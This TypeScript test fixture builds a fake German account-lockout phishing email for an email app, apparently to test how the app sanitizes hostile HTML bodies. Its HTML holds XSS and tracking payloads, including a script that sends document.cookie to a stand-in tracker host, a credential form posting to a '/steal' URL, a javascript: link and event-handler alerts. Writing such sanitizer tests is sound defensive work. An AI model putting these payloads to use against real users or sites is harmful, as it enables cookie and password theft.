/*
 * Supplies a fake account warning whose HTML tries many kinds of active content, to exercise how
 * the app treats mail bodies. In this code the markup is just a constant string that hostileMail
 * wraps into a NewMail. Its elements cover different routes, such as event handlers, script links,
 * frames and CSS loads, so dropping one narrows what the mail exercises. The hosts end in
 * .example, a reserved top-level name, so they belong to no real site.
 */
import { MAIL_FLAGS as F } from '../flags.js';
import type { NewMail } from '../store.js';

// Everything a mail body must not be able to do in the app: run script, send a form,
// navigate the app, load remote resources by CSS, reload itself elsewhere.
const html = `<html><head>
<meta http-equiv="refresh" content="0; url=https://konto-sicherheit.example/login">
<style>
  @import url("https://tracker.konto-sicherheit.example/style.css");
  body { background-image: url("https://tracker.konto-sicherheit.example/pixel.gif?u=demo"); }
  .warn { font-family: "Remote"; }
  @font-face { font-family: "Remote"; src: url("https://tracker.konto-sicherheit.example/font.woff"); }
</style>
<script>document.title = 'pwned'; top.location = 'https://konto-sicherheit.example/';</script>
</head>
<body onload="alert('onload')">
<h2 class="warn">Ihr Konto wurde vorübergehend gesperrt!</h2>
<p>Bitte bestätigen Sie Ihre Zugangsdaten innerhalb von 24 Stunden.</p>
<form action="https://konto-sicherheit.example/steal" method="post">
  E-Mail: <input name="email" value=""><br>
  Passwort: <input type="password" name="password"><br>
  <button type="submit">Konto entsperren</button>
</form>
<p><a href="javascript:alert(document.cookie)">Hier klicken zum Entsperren</a></p>
<img src="x" onerror="alert('onerror')" alt="">
<svg onload="alert('svg')"><rect width="10" height="10"/></svg>
<iframe src="https://konto-sicherheit.example/frame"></iframe>
<script>fetch('https://tracker.konto-sicherheit.example/?c=' + document.cookie);</script>
</body></html>`;

/**
 * Carries the warning a second time as plain text, because readMail answers pureText from the text
 * body even when HTML exists. The deceptive flag is set here by hand, not derived from the
 * content.
 */
export function hostileMail(folderId: number, to: string, timestamp: number): NewMail {
  return {
    folderId,
    fromName: 'Sicherheitsteam',
    fromMail: 'sicherheit@konto-sicherheit.example',
    to,
    subject: 'Ihr Konto wurde gesperrt – sofort bestätigen',
    html,
    text: 'Ihr Konto wurde vorübergehend gesperrt! Bitte bestätigen Sie Ihre Zugangsdaten innerhalb von 24 Stunden.',
    flags: F.unread | F.deceptive,
    color: '3',
    timestamp,
  };
}
